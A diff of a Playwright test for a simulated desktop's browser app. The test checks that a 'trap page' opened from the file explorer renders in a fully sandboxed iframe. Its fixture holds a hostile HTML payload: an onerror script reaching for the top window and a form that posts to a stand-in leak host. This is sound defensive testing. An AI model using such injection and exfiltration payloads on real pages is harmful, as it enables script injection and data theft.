@@ -41,7 +41,9 @@ test.describe('Tavorin Browser', () => {
         '<img src="data:image/png;base64,AAAA" onerror="top.flag = 2"><form action="https://leak.example/f"><input name="a" value="1"><button id="go">Send</button></form>' },
     });
     const outside = await openBare(page);
-    const w = await openBrowser(page, '/Documents/trap page (2).html');
+    // Opening the file as File Explorer does hands it to the browser.
+    await page.evaluate(() => window.Tavorin.desk.openFile('/Documents/trap page (2).html'));
+    const w = win(page, await page.evaluate(() => window.Tavorin.desk.windows().find(x => x.app === 'browser')!.wid));
     const frame = w.locator('iframe.wb-frame');
     await expect(frame).toHaveAttribute('sandbox', '');
     await expect(frame).toHaveAttribute('title', 'trap page (2).html');
